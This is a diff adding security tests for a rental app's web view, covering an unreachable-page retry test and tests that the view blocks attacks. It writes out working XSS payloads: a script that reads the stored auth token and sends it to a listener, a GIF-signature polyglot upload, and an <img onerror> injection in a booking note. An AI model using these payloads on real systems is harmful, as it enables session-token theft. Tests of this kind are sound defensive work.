@@ -7,6 +7,7 @@ import assert from 'node:assert/strict';
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { after, before, test } from 'node:test';
+import { issueToken } from '../server/src/auth';
 import { screenshot, startApp, type TestApp } from './harness';
 import { signIn } from './signed_in';
 
@@ -119,3 +120,118 @@ test('a page of another site gets no token and cannot speak to the app; the clos
   await t.page.getByTestId('webview-close').click();
   await t.page.getByTestId('webview-page').waitFor({ state: 'detached' });
 });
+
+/**
+ * What an attacker's script in the web view tries: read the app's stored token, send it to
+ * a listener, mark the parent page, and speak the script channel.
+ */
+const ATTACK = (listen: string) =>
+  `var t = ''; try { t = localStorage.getItem('secure.token') || parent.localStorage.getItem('secure.token'); } catch (e) {}` +
+  `try { parent.document.body.setAttribute('data-pwned', '1'); } catch (e) {}` +
+  `new Image().src = '${listen}?t=' + encodeURIComponent(t || 'none');` +
+  `try { fetch('${listen}?f=' + encodeURIComponent(t || 'none')); } catch (e) {}` +
+  `parent.postMessage({ webview: 'channel', text: '{}' }, '*'); parent.postMessage('{}', '*');`;
+
+async function expectNothingReached(): Promise<void> {
+  await t.page.getByTestId('webview-error').waitFor({ timeout: 5000 }).catch(() => undefined);
+  await t.page.waitForTimeout(500);
+  assert.deepEqual(stolen, []);
+  assert.equal(await t.page.evaluate(() => document.body.getAttribute('data-pwned')), null);
+  assert.equal(await studyFinished(), null);
+  assert.equal(await t.page.evaluate(() => localStorage.getItem('secure.token')), token);
+  // What is not a web page is not shown: the error view stands instead.
+  assert.equal(await t.page.getByTestId('webview-error').count(), 1);
+  assert.equal(await t.page.getByTestId('webview-loading').count(), 0);
+}
+
+test('attacks through the web view reach neither the app nor its token, on a signed-in phone', async () => {
+  const phone = await startApp({ open: false, device: 'phone', record: true, prepare: (backend) => {
+    backend.app.get('/rental_app/test_pages/listen', async (req) => {
+      stolen.push(req.url);
+      return { status: 1 };
+    });
+  } });
+  const saved = { t, token };
+  try {
+    t = phone;
+    token = await signIn(t, 2, { prefs: { isAppFirst: 'false', isGuideFirst: 'false' } });
+    stolen.length = 0;
+    const listen = `${t.baseUrl}/rental_app/test_pages/listen`;
+    await t.page.goto(`${t.baseUrl}/`);
+    // The app's page runs under its policy.
+    const policy = (await t.page.request.get(`${t.baseUrl}/`)).headers()['content-security-policy'] ?? '';
+    assert.match(policy, /script-src 'self' 'wasm-unsafe-eval' 'sha256-/);
+    assert.match(policy, /default-src 'none'/);
+
+    // (a) A "picture" that is a GIF signature and a script, uploaded by anyone signed in.
+    const form = new FormData();
+    form.append('name', 'ocr');
+    form.append('file', new Blob([`GIF89a<script>${ATTACK(listen)}</script>`]), 'x.gif');
+    const uploaded = (await (await fetch(`${t.baseUrl}/api/upload/upload`, { method: 'POST', body: form, headers: { 'rental-app-signature': issueToken(t.backend.ctx, 6) } })).json()) as { path: string };
+    assert.match(uploaded.path, /\.gif$/);
+    await t.page.goto(`${t.baseUrl}/webview${query({ url: `${t.baseUrl}/${uploaded.path}`, title: '图片' })}`);
+    await expectNothingReached();
+    await screenshot(t.page, 'webview_attack_picture_phone');
+
+    // (b) 周八's application reason holds markup; 李四 opens the JSON list it appears in.
+    const tomorrow = new Date(Date.now() + 86400_000);
+    const slot = (h: number) => `${tomorrow.getFullYear()}-${tomorrow.getMonth() + 1}-${tomorrow.getDate()} ${h}:00:00`;
+    // No spaces or double quotes: it stays one attribute inside the JSON text.
+    const note = `<img src=x onerror=t=localStorage.getItem('secure.token');new/**/Image().src='${listen}?t='+t;parent.document.body.setAttribute('data-pwned',1)>`;
+    const sent = (await (
+      await fetch(`${t.baseUrl}/rental_app/approve/send`, {
+        method: 'POST',
+        headers: { 'rental-app-signature': issueToken(t.backend.ctx, 6), 'content-type': 'application/x-www-form-urlencoded' },
+        body: new URLSearchParams({ system_id: '1', start_time: slot(8), end_time: slot(10), to_user_id: '2', num: '1', note, to_user_name: '李四' }),
+      })
+    ).json()) as { status: number; msg: string };
+    assert.equal(sent.status, 1, sent.msg);
+    await t.page.goto(`${t.baseUrl}/webview${query({ url: `${t.baseUrl}/rental_app/approve/waiting_list`, title: '待审批' })}`);
+    await expectNothingReached();
+    // The reply did reach the web view, with 李四's token: it was refused for not being a page.
+    const [list] = t.backend.ctx.recorder.find('/rental_app/approve/waiting_list');
+    assert.equal(list.headers.jwt, token);
+    assert.deepEqual(t.errors, []);
+  } finally {
+    t = saved.t;
+    token = saved.token;
+    await phone.close();
+  }
+});
+
+for (const device of ['phone', 'desktop'] as const) {
+  test(`${device}: a page that cannot be reached shows the app's error view, and its retry loads the page once it is back`, async () => {
+    const d = await startApp({ open: false, device, record: true });
+    const site = http.createServer((_req, res) => res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(OTHER));
+    try {
+      await signIn(d, 1, { prefs: { isAppFirst: 'false', isGuideFirst: 'false' } });
+      // The company's home page, as the feedback screen's row opens it: this machine has no way out.
+      await d.page.goto(`${d.baseUrl}/report`);
+      await d.page.getByText('关于塔沃约车').click();
+      await d.page.getByTestId('webview-error').waitFor();
+      assert.equal(await d.page.getByTestId('webview-loading').count(), 0);
+      await d.page.getByText('页面加载异常').waitFor();
+      if (device === 'phone') await screenshot(d.page, 'webview_error_phone');
+      await d.page.getByTestId('webview-close').click();
+      await d.page.getByTestId('webview-page').waitFor({ state: 'detached' });
+
+      // A site that is down, then up again.
+      await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
+      const address = `http://127.0.0.1:${(site.address() as AddressInfo).port}/`;
+      await new Promise((resolve) => site.close(resolve));
+      await d.page.goto(`${d.baseUrl}/webview${query({ url: address, title: '关于塔沃约车' })}`);
+      await d.page.getByTestId('webview-error').waitFor();
+      await new Promise<void>((resolve) => site.listen(Number(new URL(address).port), '127.0.0.1', resolve));
+      await d.page.getByText('点击重新加载').click();
+      await d.page.frameLocator('[data-testid="webview-frame"]').locator('#done').waitFor();
+      assert.equal(await d.page.getByTestId('webview-error').count(), 0);
+      await d.page.getByTestId('webview-loading').waitFor({ state: 'detached' });
+      assert.equal(await d.page.getByTestId('webview-title').innerText(), '关于塔沃约车');
+      // Chromium's own error page never showed: what failed, failed before the frame was sent there.
+      assert.deepEqual(d.errors.filter((e) => !e.includes('net::ERR_')), []);
+    } finally {
+      site.close();
+      await d.close();
+    }
+  });
+}
